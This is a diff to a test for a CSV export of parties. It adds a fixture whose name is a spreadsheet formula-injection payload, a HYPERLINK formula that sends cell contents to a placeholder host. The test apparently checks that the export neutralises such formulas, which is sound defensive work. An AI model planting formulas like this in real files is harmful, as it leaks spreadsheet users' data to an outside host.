@@ -337,6 +337,14 @@ describe('the exported parties.csv', () => {
         openingBalance: 0,
         balanceType: 'payable',
       },
+      // Written behind an apostrophe so that a spreadsheet does not run them.
+      {
+        name: '=HYPERLINK("http://x.example/?"&A1,"Click")',
+        type: 'customer',
+        phone: '+91 98200 00002',
+        openingBalance: -10,
+        balanceType: 'receivable',
+      },
     ] as const;
     for (const p of parties) insertParty(db, p);
 
